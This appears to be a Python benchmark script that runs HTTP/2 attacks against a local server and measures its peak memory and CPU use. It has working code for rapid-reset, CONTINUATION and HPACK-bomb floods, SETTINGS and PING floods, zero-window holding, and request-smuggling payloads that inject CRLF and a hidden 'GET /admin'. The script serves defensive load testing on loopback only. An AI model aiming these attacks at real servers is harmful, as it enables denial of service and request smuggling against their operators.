#!/usr/bin/python3
"""HTTP/2 attacks against a server on loopback, for bench/http/run.sh: the
server's peak resident memory and CPU seconds while it is attacked.

  h2attack.py ATTACK PORT PIDS SECONDS [CONNS]
      CONNS client threads (default 16) run ATTACK against 127.0.0.1:PORT
      (TLS, ALPN "h2") for SECONDS, each opening a new connection whenever
      the server ends the last one; meanwhile the summed RSS of PIDS
      (comma-separated) is sampled every 50 ms. Prints
      "peak_kib base_kib cpu_seconds connections".

Attacks: rapid-reset (HEADERS and RST_STREAM pairs), continuation (a header
block that never ends), hpack-bomb (one large table entry referenced again
and again), settings-flood and ping-flood (from a client that does not
read), zero-window (100 streams of "/file" with every window shut, held),
smuggling (requests an HTTP/1.1 back end would read two ways: chunked
transfer-encoding, lying content-length, CR or LF in a value, two
:authority). The frames come from the tests' raw client, which corrects
nothing. Every loop is bounded by SECONDS; only loopback is used.
"""
import os
import socket
import sys
import threading
import time

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "..",
                                "internal", "platform", "http", "testdata"))
from h2raw import Conn, base, block, literal  # noqa: E402
from hyperframe.frame import (ContinuationFrame, DataFrame, HeadersFrame, PingFrame,  # noqa: E402
                              RstStreamFrame, SettingsFrame)


def rss_kib(pids):
    total = 0
    for pid in pids:
        try:
            with open(f"/proc/{pid}/status") as f:
                for line in f:
                    if line.startswith("VmRSS:"):
                        total += int(line.split()[1])
        except FileNotFoundError:
            pass
    return total


def cpu_seconds(pids):
    tick = os.sysconf("SC_CLK_TCK")
    total = 0
    for pid in pids:
        try:
            with open(f"/proc/{pid}/stat") as f:
                fields = f.read().rsplit(")", 1)[1].split()
            total += int(fields[11]) + int(fields[12])  # utime, stime
        except FileNotFoundError:
            pass
    return total / tick


def drain(c, until):
    """Reads what the server sends until it ends the connection or until."""
    c.sock.settimeout(0.5)
    while time.time() < until:
        try:
            got = c.sock.recv(65536)
        except socket.timeout:
            continue
        except OSError:
            return
        if not got:
            return


def send_chunks(c, frames, until):
    data = b""
    for f in frames:
        data += f
        if len(data) >= 1 << 16:
            if time.time() >= until:
                return
            c.send(data)
            data = b""
    if data:
        c.send(data)


def rapid_reset(c, until):
    def frames():
        for i in range(10000):
            sid = 1 + 2 * i
            h = HeadersFrame(sid)
            h.data = block(base(path="/file"))
            h.flags.add("END_HEADERS")
            h.flags.add("END_STREAM")
            yield h.serialize() + RstStreamFrame(sid, error_code=8).serialize()
    send_chunks(c, frames(), until)
    drain(c, until)


def continuation(c, until):
    h = HeadersFrame(1)
    h.data = block(base())
    c.send(h)
    piece = literal("x-pad", "a" * 16000)

    def frames():
        for _ in range(400):
            cf = ContinuationFrame(1)
            cf.data = piece
            yield cf.serialize()
    send_chunks(c, frames(), until)
    drain(c, until)


def hpack_bomb(c, until):
    first = block(base()) + literal("x-big", "b" * 4000, indexing=True)
    c.headers(1, [], raw=first)
    sid = 3
    while time.time() < until and sid < 200:
        c.headers(sid, [], raw=block(base()) + b"\xbe" * 400)
        sid += 2
    drain(c, until)


def flood(kind):
    def run(c, until):
        c.sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        c.sock.settimeout(2)

        def frames():
            for i in range(20000):
                if kind == "settings":
                    yield SettingsFrame(0).serialize()
                else:
                    yield PingFrame(0, opaque_data=i.to_bytes(8, "big")).serialize()
        send_chunks(c, frames(), until)
        drain(c, until)
    return run


def zero_window(c, until):
    # The connection's SETTINGS shut every stream window (see CONN_SETTINGS).
    for sid in range(1, 201, 2):
        c.headers(sid, base(path="/file"))
    # Held without a WINDOW_UPDATE: the server keeps what it was asked for
    # until its write time-out or the end of the round.
    drain(c, min(until, time.time() + 3))


def smuggling(c, until):
    cases = [
        base(path="/", method="POST") + [("transfer-encoding", "chunked")],
        base(path="/", method="POST") + [("content-length", "5")],
        base() + [("x-a", "a\r\nx-injected: 1")],
        base(path="/ HTTP/1.1\r\nHost: x"),
        base() + [(":authority", "other.test")],
    ]
    sid = 1
    while time.time() < until and sid < 1000:
        fields = cases[(sid // 2) % len(cases)]
        end = "content-length" not in dict(fields) and "transfer-encoding" not in dict(fields)
        c.headers(sid, fields, end_stream=end)
        if not end:
            d = DataFrame(sid)
            d.data = b"0\r\n\r\nGET /admin HTTP/1.1\r\nHost: x\r\n\r\n"
            d.flags.add("END_STREAM")
            c.send(d)
        sid += 2
    drain(c, min(until, time.time() + 1))


ATTACKS = {
    "rapid-reset": rapid_reset,
    "continuation": continuation,
    "hpack-bomb": hpack_bomb,
    "settings-flood": flood("settings"),
    "ping-flood": flood("ping"),
    "zero-window": zero_window,
    "smuggling": smuggling,
}
CONN_SETTINGS = {"zero-window": {SettingsFrame.INITIAL_WINDOW_SIZE: 0}}


def main():
    attack, port = sys.argv[1], int(sys.argv[2])
    pids = [int(p) for p in sys.argv[3].split(",") if p]
    secs = float(sys.argv[4])
    nconns = int(sys.argv[5]) if len(sys.argv) > 5 else 16
    run = ATTACKS[attack]
    base_kib = rss_kib(pids)
    cpu0 = cpu_seconds(pids)
    until = time.time() + secs
    count = [0]
    lock = threading.Lock()

    def worker():
        while time.time() < until:
            try:
                c = Conn(port, settings=CONN_SETTINGS.get(attack), read_timeout=2)
            except OSError:
                time.sleep(0.05)
                continue
            with lock:
                count[0] += 1
            try:
                run(c, until)
            except OSError:
                pass
            finally:
                try:
                    c.sock.close()
                except OSError:
                    pass

    threads = [threading.Thread(target=worker, daemon=True) for _ in range(nconns)]
    for t in threads:
        t.start()
    peak = base_kib
    while any(t.is_alive() for t in threads):
        peak = max(peak, rss_kib(pids))
        time.sleep(0.05)
        if time.time() > until + 10:
            break  # a thread stuck in a send: the figures so far stand
    print(peak, base_kib, f"{cpu_seconds(pids) - cpu0:.2f}", count[0])


if __name__ == "__main__":
    main()
